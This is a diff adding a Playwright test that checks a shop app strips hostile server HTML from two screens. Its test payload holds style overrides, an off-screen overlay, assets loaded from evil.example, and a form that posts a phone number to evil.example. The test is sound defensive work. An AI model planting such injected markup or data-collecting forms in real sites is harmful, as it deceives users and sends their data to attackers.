@@ -1,0 +1,115 @@
+import type { Locator, Page } from '@playwright/test';
+
+import { GOODS_NORMAL_ID } from '../gateway/fixtures/shop_goods_fixtures';
+import { WEEKLY_HOT_ID } from '../gateway/fixtures/shop_home_fixtures';
+import { expect, test } from './fixtures';
+import { expectAccessible } from './support/axe_check';
+import { openApp, openGoods, stackNames, topPage } from './support/goods_pages';
+import { probe } from './support/probe';
+
+/**
+ * Server HTML that tries to restyle, cover or leave the app, on the two screens that draw it: the
+ * goods details and the weekly-hot header. Only its rich text is drawn; its web link opens beside
+ * the app. Both screens fix colours that fail the contrast rule (gold prices, coupon buttons).
+ */
+
+const evilHost = 'https://evil.example';
+const partnerPage = 'https://partner.example/offer';
+
+function hostileHtml(origin: string): string {
+  return (
+    '<style>html { filter: invert(1) } [data-testid="custom-app-bar"] { background: rgb(255, 0, 0) !important }</style>' +
+    `<link rel="stylesheet" href="${evilHost}/app.css">` +
+    '<div style="position: fixed; inset: 0; z-index: 9999; color: rgb(0, 0, 255);' +
+    ` background-image: url(${evilHost}/cover.png)">限时覆盖</div>` +
+    `<form action="${evilHost}/post" method="post"><input name="phone"><button type="submit">立即领取</button></form>` +
+    '<h3>面料说明</h3><table><tbody><tr><th>成分</th><td>羊毛</td></tr></tbody></table>' +
+    `<p><img src="${origin}/static-host/rich-detail@600x400.png"></p>` +
+    `<p><a href="${partnerPage}">合作伙伴</a></p>`
+  );
+}
+
+/** What says the app looks like itself: the app bar's background and the page's filter. */
+async function appLook(page: Page): Promise<string[]> {
+  const bar = await page
+    .getByTestId('custom-app-bar')
+    .last()
+    .evaluate((e) => getComputedStyle(e).backgroundColor);
+  const filter = await page.evaluate(() => getComputedStyle(document.documentElement).filter);
+  return [bar, filter];
+}
+
+interface Screen {
+  name: string;
+  open: (page: Page) => Promise<Locator>;
+  pictures: (block: Locator) => Locator;
+}
+
+const screens: Screen[] = [
+  {
+    name: 'the goods details',
+    open: async (page) => (await openGoods(page, GOODS_NORMAL_ID)).getByTestId('goods-detail-html'),
+    pictures: (block) => block.getByTestId('goods-detail-picture'),
+  },
+  {
+    name: 'the weekly-hot header',
+    open: async (page) => {
+      await probe(page, 'toNamed', '/weekly_hot_recommend', WEEKLY_HOT_ID);
+      await expect(topPage(page).getByTestId('weekly-hot-title')).toBeVisible();
+      return topPage(page).getByTestId('weekly-hot-header');
+    },
+    pictures: (block) => block.locator('img'),
+  },
+];
+
+for (const screen of screens) {
+  test(`${screen.name}: hostile server HTML shows its text, table and picture, nothing that covers or leaves the app`, async ({
+    page,
+    baseURL,
+  }) => {
+    const offSite: string[] = [];
+    await page.context().route(`${evilHost}/**`, (route) => {
+      offSite.push(route.request().url());
+      return route.abort();
+    });
+    await page
+      .context()
+      .route(partnerPage, (route) => route.fulfill({ contentType: 'text/html', body: '<title>合作伙伴</title>' }));
+    await openApp(page);
+    await screen.open(page);
+    const look = await appLook(page);
+    const stack = await stackNames(page);
+    await probe(page, 'back');
+    await expect.poll(() => stackNames(page)).toEqual(stack.slice(0, -1));
+
+    await page.request.post('/__admin/settings', { data: { richTextContent: hostileHtml(baseURL ?? '') } });
+    const block = await screen.open(page);
+    await expect(block.getByRole('heading', { name: '面料说明' })).toBeVisible();
+    await expect(block.getByRole('cell', { name: '羊毛' })).toBeVisible();
+    await expect(screen.pictures(block)).toHaveCount(1);
+    await expect(block.locator('style, link, form, input, button, select, textarea')).toHaveCount(0);
+    await expect(block).not.toContainText('立即领取');
+    const cover = block.getByText('限时覆盖');
+    await expect(cover).toHaveCSS('position', 'static');
+    await expect(cover).toHaveCSS('z-index', 'auto');
+    await expect(cover).toHaveCSS('background-image', 'none');
+    // Its harmless colour stays.
+    await expect(cover).toHaveCSS('color', 'rgb(0, 0, 255)');
+    expect(await page.locator('style').evaluateAll((s) => s.some((e) => e.textContent?.includes('invert')))).toBe(
+      false,
+    );
+    expect(await appLook(page)).toEqual(look);
+    await expectAccessible(page, { fixedColours: true });
+
+    const link = block.getByRole('link', { name: '合作伙伴' });
+    await expect(link).toHaveAttribute('target', '_blank');
+    await expect(link).toHaveAttribute('rel', 'noopener noreferrer');
+    const appUrl = page.url();
+    const popup = page.waitForEvent('popup');
+    await link.click();
+    await expect(await popup).toHaveURL(partnerPage);
+    expect(page.url()).toBe(appUrl);
+    expect(await stackNames(page)).toEqual(stack);
+    expect(offSite).toEqual([]);
+  });
+}
